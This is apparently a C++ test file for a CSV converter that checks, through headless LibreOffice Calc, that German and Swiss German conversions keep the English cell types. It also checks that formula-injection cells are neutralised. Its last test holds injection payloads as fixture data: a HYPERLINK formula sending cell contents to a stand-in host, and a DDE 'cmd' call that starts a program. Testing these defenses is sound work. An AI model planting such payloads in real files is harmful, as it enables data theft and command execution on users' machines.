// The sheet conversion judged by a real spreadsheet: LibreOffice Calc, headless, reads the
// fixture as an English sheet does and each conversion as a German and a Swiss German sheet do,
// and every cell must be the same: its type and value, or its text.
#include <gtest/gtest.h>

#include <cstdlib>
#include <map>
#include <string>
#include <tuple>
#include <utility>
#include <vector>

#include "sheet/sheet.h"
#include "test_util.h"

namespace semicsv::testing {
namespace {

// A cell as Calc holds it: its type ("float", "percentage", "currency", "date", "time",
// "boolean", "string", or "" when empty) and its value, or its text when it is a string.
struct Cell {
  std::string type;
  std::string value;
  bool operator==(const Cell& other) const { return type == other.type && value == other.value; }
};
using Table = std::vector<std::vector<Cell>>;

std::ostream& operator<<(std::ostream& os, const Cell& cell) {
  return os << cell.type << " " << ::testing::PrintToString(cell.value);
}

std::string Attribute(const std::string& tag, const std::string& name) {
  const size_t at = tag.find(" " + name + "=\"");
  if (at == std::string::npos) return "";
  const size_t begin = at + name.size() + 3;
  return tag.substr(begin, tag.find('"', begin) - begin);
}

std::string Unescape(const std::string& xml) {
  static const std::pair<const char*, const char*> kEntities[] = {
      {"&lt;", "<"}, {"&gt;", ">"}, {"&quot;", "\""}, {"&apos;", "'"}, {"&amp;", "&"}};
  std::string text;
  for (size_t i = 0; i < xml.size();) {
    bool replaced = false;
    for (const auto& [entity, character] : kEntities) {
      if (xml.compare(i, std::char_traits<char>::length(entity), entity) == 0) {
        text += character;
        i += std::char_traits<char>::length(entity);
        replaced = true;
        break;
      }
    }
    if (!replaced) text += xml[i++];
  }
  return text;
}

// The text of a cell's paragraphs: runs of blanks are <text:s text:c="n"/> and line breaks
// separate paragraphs or are <text:line-break/>.
std::string CellText(const std::string& xml) {
  std::string text;
  bool first_paragraph = true;
  bool in_paragraph = false;  // outside, the blanks only lay out the file
  for (size_t i = 0; i < xml.size();) {
    if (xml[i] != '<') {
      const size_t end = xml.find('<', i);
      if (in_paragraph) text += Unescape(xml.substr(i, end - i));
      i = end;
      continue;
    }
    const size_t end = xml.find('>', i);
    const std::string tag = xml.substr(i, end - i + 1);
    const auto is = [&tag](const char* name) {
      const size_t length = std::char_traits<char>::length(name);
      return tag.compare(0, length, name) == 0 &&
             (tag[length] == '>' || tag[length] == ' ' || tag[length] == '/');
    };
    if (is("<text:p")) {
      if (!first_paragraph) text += '\n';
      first_paragraph = false;
      in_paragraph = tag[tag.size() - 2] != '/';
    }
    if (tag == "</text:p>") in_paragraph = false;
    if (is("<text:s")) {
      const std::string count = Attribute(tag, "text:c");
      text.append(count.empty() ? 1 : std::stoul(count), ' ');
    }
    if (is("<text:line-break")) text += '\n';
    if (is("<text:tab")) text += '\t';
    i = end + 1;
  }
  return text;
}

// The cells of the first table of a flat OpenDocument spreadsheet, empty cells at the end of a
// row and empty rows at the end left out.
Table ReadFods(const std::string& xml) {
  Table rows;
  const size_t table_end = xml.find("</table:table>");
  for (size_t row = xml.find("<table:table-row"); row < table_end;
       row = xml.find("<table:table-row", row + 1)) {
    const size_t row_end = xml.find("</table:table-row>", row);
    std::vector<Cell> cells;
    for (size_t at = xml.find("<table:table-cell", row); at < row_end;
         at = xml.find("<table:table-cell", at + 1)) {
      const size_t tag_end = xml.find('>', at);
      const std::string tag = xml.substr(at, tag_end - at + 1);
      Cell cell;
      cell.type = Attribute(tag, "office:value-type");
      if (tag[tag.size() - 2] != '/') {
        const size_t close = xml.find("</table:table-cell>", tag_end);
        if (cell.type == "string")
          cell.value = CellText(xml.substr(tag_end + 1, close - tag_end - 1));
      }
      if (cell.type == "boolean") cell.value = Attribute(tag, "office:boolean-value");
      for (const char* name : {"office:value", "office:date-value", "office:time-value"}) {
        if (cell.type != "string" && cell.value.empty()) cell.value = Attribute(tag, name);
      }
      const std::string repeated = Attribute(tag, "table:number-columns-repeated");
      const size_t times = repeated.empty() ? 1 : std::stoul(repeated);
      if (times > 100) break;  // the rest of the row, empty
      cells.insert(cells.end(), times, cell);
    }
    while (!cells.empty() && cells.back().type.empty()) cells.pop_back();
    rows.push_back(cells);
  }
  while (!rows.empty() && rows.back().empty()) rows.pop_back();
  return rows;
}

// Opens `csv` in Calc with the import filter's options and returns what it holds.
Table ReadInCalc(const fs::path& dir, const fs::path& csv, const std::string& options) {
  const fs::path out = dir / ("calc-" + csv.stem().string());
  const std::string command =
      std::string(SEMICSV_SOFFICE) + " --headless --norestore --nolockcheck" +
      " -env:UserInstallation=file://" + (dir / "profile").string() + " --infilter=CSV:" + options +
      " --convert-to fods --outdir " + out.string() + " " + csv.string() + " >" +
      (dir / "soffice.log").string() + " 2>&1";
  EXPECT_EQ(std::system(command.c_str()), 0) << ReadFileBytes(dir / "soffice.log");
  return ReadFods(ReadFileBytes(out / (csv.stem().string() + ".fods")));
}

TEST(SheetCalcTest, GermanAndSwissSheetsShowWhatTheEnglishOneShows) {
  TempDir dir;
  const std::string original = ReadFileBytes(SEMICSV_SOURCE_DIR "/tests/fixtures/sheet.csv");
  WriteFileBytes(dir.path() / "english.csv", original);
  for (const auto& [name, mark] : {std::pair{"german.csv", ','}, std::pair{"swiss.csv", '.'}}) {
    std::string converted;
    SheetCounts counts;
    ConvertSheet(original, ',', mark, &converted, &counts);
    WriteFileBytes(dir.path() / name, converted);
  }
  // ",", '"', UTF-8, from line 1, no column types, the locale, quoted fields may be numbers,
  // and dates, times, percentages and amounts recognised, as Excel does.
  const Table english =
      ReadInCalc(dir.path(), dir.path() / "english.csv", "44,34,76,1,,1033,false,true");
  const Table german =
      ReadInCalc(dir.path(), dir.path() / "german.csv", "59,34,76,1,,1031,false,true");
  const Table swiss =
      ReadInCalc(dir.path(), dir.path() / "swiss.csv", "59,34,76,1,,2055,false,true");

  // That the English reading is the one the fixture was written for: its types, a letter a
  // cell (f float, p percentage, c currency, d date or date and time, t time, b boolean,
  // s string).
  const std::vector<std::string> kEnglishTypes = {"sssssss", "ffpdtss", "fffddsf", "fffcbsf",
                                                  "fffddss", "fssfsff", "fssstdc", "ftpfdtf"};
  ASSERT_EQ(english.size(), kEnglishTypes.size());
  for (size_t r = 0; r < english.size(); ++r) {
    std::string types;
    for (const Cell& cell : english[r]) types += cell.type.empty() ? '-' : cell.type[0];
    EXPECT_EQ(types, kEnglishTypes[r]) << "row " << r;
  }

  // The limits: an amount in dollars is a plain number to the targets (either one reads
  // "$1234,50" or "$1234.50" as text); TRUE is a boolean only in English; "1.2.3" is a date in
  // German and Swiss German; "1,2345" is text in English and a number in German.
  struct Limit {
    Cell german, swiss;
  };
  const std::map<std::pair<size_t, size_t>, Limit> kLimits = {
      {{3, 3}, {{"float", "1234.5"}, {"float", "1234.5"}}},
      {{3, 4}, {{"string", "TRUE"}, {"string", "TRUE"}}},
      {{3, 5}, {{"date", "2003-02-01"}, {"date", "2003-02-01"}}},
      {{5, 2}, {{"float", "1.2345"}, {"string", "1,2345"}}},
      {{6, 6}, {{"float", "-1.5"}, {"float", "-1.5"}}},
  };
  ASSERT_EQ(german.size(), english.size());
  ASSERT_EQ(swiss.size(), english.size());
  for (size_t r = 0; r < english.size(); ++r) {
    ASSERT_EQ(german[r].size(), english[r].size()) << "row " << r;
    ASSERT_EQ(swiss[r].size(), english[r].size()) << "row " << r;
    for (size_t c = 0; c < english[r].size(); ++c) {
      SCOPED_TRACE("row " + std::to_string(r) + " column " + std::to_string(c));
      const auto limit = kLimits.find({r, c});
      if (limit != kLimits.end()) {
        EXPECT_EQ(german[r][c], limit->second.german);
        EXPECT_EQ(swiss[r][c], limit->second.swiss);
        continue;
      }
      EXPECT_EQ(german[r][c], english[r][c]);
      EXPECT_EQ(swiss[r][c], english[r][c]);
    }
  }
}

// Shapes beyond the fixture's that English reads as dates, times and numbers (an ISO date with a
// time and its fraction, a month with a year or a day, a weekday in front, an hour alone with AM
// or PM, blanks inside parentheses) and some it reads as text: every cell of the German and the
// Swiss German result shows what the English reading of the input shows.
TEST(SheetCalcTest, MonthsWeekdaysHoursAndFractionsShowAsInEnglish) {
  TempDir dir;
  const std::string original =
      "a,b,c,d,e,f\n"
      "2019-06-03 15:39:47.260,2019-06-03T15:39:47.260,2024-01-15 10:30 PM,2024-1-5,Oct.2016,"
      "Oct 2016\n"
      "October 2016,Sept 2016,Jan-2024,Jan 32,Apr 30,Jan-24\n"
      "Oct.16,Mar 1,Mon Jan 15 2024,Monday Jan 15 2024,Sun 1/15/2024,\"Mon, Jan 15, 2024\"\n"
      "5 PM,5pm,12 AM,13 PM,1/15/2024 5 PM,Jan 2024 10:30\n"
      "( 1.5 ),\"( 1,234.50 )\",10/10/1582,10/15/1582,2024-13-01,x\n";
  WriteFileBytes(dir.path() / "english.csv", original);
  const Table english =
      ReadInCalc(dir.path(), dir.path() / "english.csv", "44,34,76,1,,1033,false,true");
  // That the English reading takes them as the test means: the types, a letter a cell.
  const std::vector<std::string> kEnglishTypes = {"ssssss", "dddddd", "dddddd",
                                                  "ddddds", "tttsss", "ffsdss"};
  ASSERT_EQ(english.size(), kEnglishTypes.size());
  for (size_t r = 0; r < english.size(); ++r) {
    std::string types;
    for (const Cell& cell : english[r]) types += cell.type.empty() ? '-' : cell.type[0];
    EXPECT_EQ(types, kEnglishTypes[r]) << "row " << r;
  }
  for (const auto& [name, mark, language] :
       {std::tuple{"german.csv", ',', "1031"}, std::tuple{"swiss.csv", '.', "2055"}}) {
    SCOPED_TRACE(name);
    std::string converted;
    SheetCounts counts;
    ConvertSheet(original, ',', mark, &converted, &counts);
    WriteFileBytes(dir.path() / name, converted);
    const Table shown =
        ReadInCalc(dir.path(), dir.path() / name, std::string("59,34,76,1,,") + language + ",false,true");
    EXPECT_EQ(shown, english);
  }
}

// A file from the internet whose text cells begin as formulas do. Read as it is, with "Evaluate
// formulas" on, Calc runs the first; converted, nothing runs, each such cell shows its text with
// the apostrophe in front, and the numbers stay numbers.
TEST(SheetCalcTest, NoFormulaRunsAndNumbersStayNumbers) {
  TempDir dir;
  const std::string original =
      "a,b,c,d\n"
      "=1+1,\"=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\",=cmd|' /C calc'!A0,"
      "\"@SUM(1,2)\"\n"
      "+A1,-2+3,\"\t=1+1\",\"=1+1;x\"\n"
      "-2,+3,-1.5e-3,\"-1,234.50\"\n"
      "- 5,-1 1/2,+2024-01-15,-1:30\n"
      "-1/15/2024,- -5,-(5),+Mar 1 2000\n";
  WriteFileBytes(dir.path() / "english.csv", original);
  // Token 13: evaluate formulas.
  const std::string evaluate = ",false,true,false,false,false,false,true";
  const Table english =
      ReadInCalc(dir.path(), dir.path() / "english.csv", "44,34,76,1,,1033" + evaluate);
  ASSERT_EQ(english.size(), 6u);
  ASSERT_FALSE(english[1].empty());
  EXPECT_EQ(english[1][0], (Cell{"float", "2"})) << "Calc did not run the formula as it was";

  const Table kShown = {
      {{"string", "a"}, {"string", "b"}, {"string", "c"}, {"string", "d"}},
      {{"string", "'=1+1"},
       {"string", "'=HYPERLINK(\"http://x.example/?x=\"&A1,\"click\")"},
       {"string", "'=cmd|' /C calc'!A0"},
       {"string", "'@SUM(1,2)"}},
      {{"string", "'+A1"}, {"string", "'-2+3"}, {"string", "'\t=1+1"}, {"string", "'=1+1;x"}},
      {{"float", "-2"}, {"float", "3"}, {"float", "-0.0015"}, {"float", "-1234.5"}},
      {{"float", "-5"}, {"float", "-1.5"}, {"date", "2024-01-15"}, {"time", "-PT01H30M00S"}},
      {{"string", "'-1/15/2024"}, {"string", "'- -5"}, {"string", "'-(5)"},
       {"string", "'+Mar 1 2000"}},
  };
  for (const auto& [name, mark, language] :
       {std::tuple{"german.csv", ',', "1031"}, std::tuple{"swiss.csv", '.', "2055"}}) {
    SCOPED_TRACE(name);
    std::string converted;
    SheetCounts counts;
    ConvertSheet(original, ',', mark, &converted, &counts);
    EXPECT_EQ(counts.formulas, 12u);
    WriteFileBytes(dir.path() / name, converted);
    const Table shown = ReadInCalc(dir.path(), dir.path() / name,
                                   std::string("59,34,76,1,,") + language + evaluate);
    EXPECT_EQ(shown, kShown);
    const std::string fods = ReadFileBytes(dir.path() / ("calc-" + fs::path(name).stem().string()) /
                                           (fs::path(name).stem().string() + ".fods"));
    EXPECT_EQ(fods.find("table:formula="), std::string::npos) << "a cell holds a formula";
  }
}

}  // namespace
}  // namespace semicsv::testing
